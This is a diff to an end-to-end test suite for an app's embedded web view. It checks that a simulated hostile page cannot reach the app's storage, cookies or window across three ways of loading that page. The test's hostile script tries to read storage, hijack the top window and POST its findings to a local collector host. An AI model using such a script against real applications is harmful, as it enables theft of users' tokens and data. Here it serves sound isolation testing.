@@ -98,9 +98,9 @@ async function heardNavigations(page: Page): Promise<string[]> {
 
 const frameOf = (page: Page) => page.frameLocator('[data-testid="probeWebView"] iframe');
 
-/** What a bank page with hostile script tries against the app that shows it, sent to its own host. */
+/** What a bank page with hostile script tries against the app that shows it, shown and sent to its own host. */
 function hostilePage(collector: string): string {
-  return `<p id="state">bank page</p>
+  return `<pre id="report"></pre>
 <script>
 (async () => {
   const report = {};
@@ -125,51 +125,67 @@ function hostilePage(collector: string): string {
   await attempt('parentLocation', () => parent.location.href);
   await attempt('topScript', () => { top.hijacked = 'yes'; return top.hijacked; });
   await attempt('topNavigation', () => { top.location.href = '${collector}/taken'; return 'asked'; });
+  document.getElementById('report').textContent = JSON.stringify(report);
   await fetch('${collector}/collect', { method: 'POST', mode: 'no-cors', body: JSON.stringify(report) });
-  document.getElementById('state').textContent = 'report sent';
 })();
 </script>`;
 }
 
 test.describe('the in-app web page in the browser', () => {
-  test('a hostile page in the frame reaches none of the app’s storage and cannot touch its window', async ({
-    openApp,
-    servePages,
-  }) => {
-    const collector = await servePages('127.0.0.2', () => ({ status: 204 }));
-    const page = await openApp();
-    await expect(page.getByTestId('locationPermissionsScreen')).toBeVisible();
-    await probeStores(page, 'write');
-    const stored = await probeStores(page, 'read');
-    const appAddress = page.url();
+  // The page's own storage is refused only where it runs in an opaque origin; the app's, always.
+  // A page the test serves through the browser's routing has no loopback address, and the browser
+  // refuses its requests to loopback servers, so that page's report is only read from the frame.
+  const hostileSources = [
+    { given: 'as HTML text', opaque: true, reachesCollector: true },
+    { given: 'from another origin', opaque: false, reachesCollector: true },
+    { given: 'from the app’s own origin', opaque: true, reachesCollector: false },
+  ] as const;
+  for (const { given, opaque, reachesCollector } of hostileSources) {
+    test(`a hostile page ${given} reaches none of the app’s storage and cannot touch its window`, async ({
+      openApp,
+      servePages,
+    }) => {
+      const collector = await servePages('127.0.0.2', ({ path }) =>
+        path === '/page' ? { body: hostilePage(collector.origin) } : { status: 204 },
+      );
+      const page = await openApp();
+      await expect(page.getByTestId('locationPermissionsScreen')).toBeVisible();
+      await probeStores(page, 'write');
+      const stored = await probeStores(page, 'read');
+      const appAddress = page.url();
+      const ownPage = new URL('/bank-page', appAddress).href;
+      await page.route(ownPage, (route) =>
+        route.fulfill({ contentType: 'text/html', body: hostilePage(collector.origin) }),
+      );
+      const source: WebPageSource =
+        given === 'as HTML text'
+          ? { html: hostilePage(collector.origin) }
+          : { uri: given === 'from another origin' ? `${collector.origin}/page` : ownPage };
 
-    await showPage(page, { html: hostilePage(collector.origin) });
+      await showPage(page, source);
 
-    await expect(frameOf(page).getByText('report sent')).toBeVisible();
-    await expect.poll(() => collector.received.length).toBe(1);
-    const [sent] = collector.received;
-    expect(sent?.path).toBe('/collect');
-    const report = JSON.parse(sent?.body ?? '{}') as Record<string, string>;
-    for (const reach of [
-      'localStorage',
-      'sessionStorage',
-      'cookie',
-      'indexedDB',
-      'parentStorage',
-      'parentDocument',
-      'parentLocation',
-      'topScript',
-    ]) {
-      expect(`${reach} ${report[reach]}`).toMatch(new RegExp(`^${reach} refused: `));
-    }
-    for (const secret of ['access-token-1234', 'refresh-token-5678', '4711', 'Ayşe']) {
-      expect(sent?.body.includes(secret) ? secret : null).toBeNull();
-    }
-    expect(page.url()).toBe(appAddress);
-    expect(await page.evaluate(() => 'hijacked' in window)).toBe(false);
-    await expect(page.getByTestId('locationPermissionsScreen')).toBeAttached();
-    expect(await probeStores(page, 'read')).toEqual(stored);
-  });
+      const shown = frameOf(page).locator('#report');
+      await expect(shown).not.toBeEmpty();
+      const text = (await shown.textContent()) ?? '';
+      if (reachesCollector) {
+        await expect.poll(() => collector.received.find(({ path }) => path === '/collect')?.body).toBe(text);
+      }
+      const report = JSON.parse(text) as Record<string, string>;
+      const ownStorage = ['localStorage', 'sessionStorage', 'cookie', 'indexedDB'];
+      const app = ['parentStorage', 'parentDocument', 'parentLocation', 'topScript'];
+      for (const reach of opaque ? [...ownStorage, ...app] : app) {
+        expect(`${reach} ${report[reach]}`).toMatch(new RegExp(`^${reach} refused: `));
+      }
+      for (const secret of ['access-token-1234', 'refresh-token-5678', '4711', 'Ayşe', 'box:']) {
+        expect(text.includes(secret) ? secret : null).toBeNull();
+      }
+      expect(collector.received.map(({ path }) => path)).not.toContain('/taken');
+      expect(page.url()).toBe(appAddress);
+      expect(await page.evaluate(() => 'hijacked' in window)).toBe(false);
+      await expect(page.getByTestId('locationPermissionsScreen')).toBeAttached();
+      expect(await probeStores(page, 'read')).toEqual(stored);
+    });
+  }
 
   test('a bank page runs its script, posts its form to the bank, and the result page it returns to is heard', async ({
     openApp,
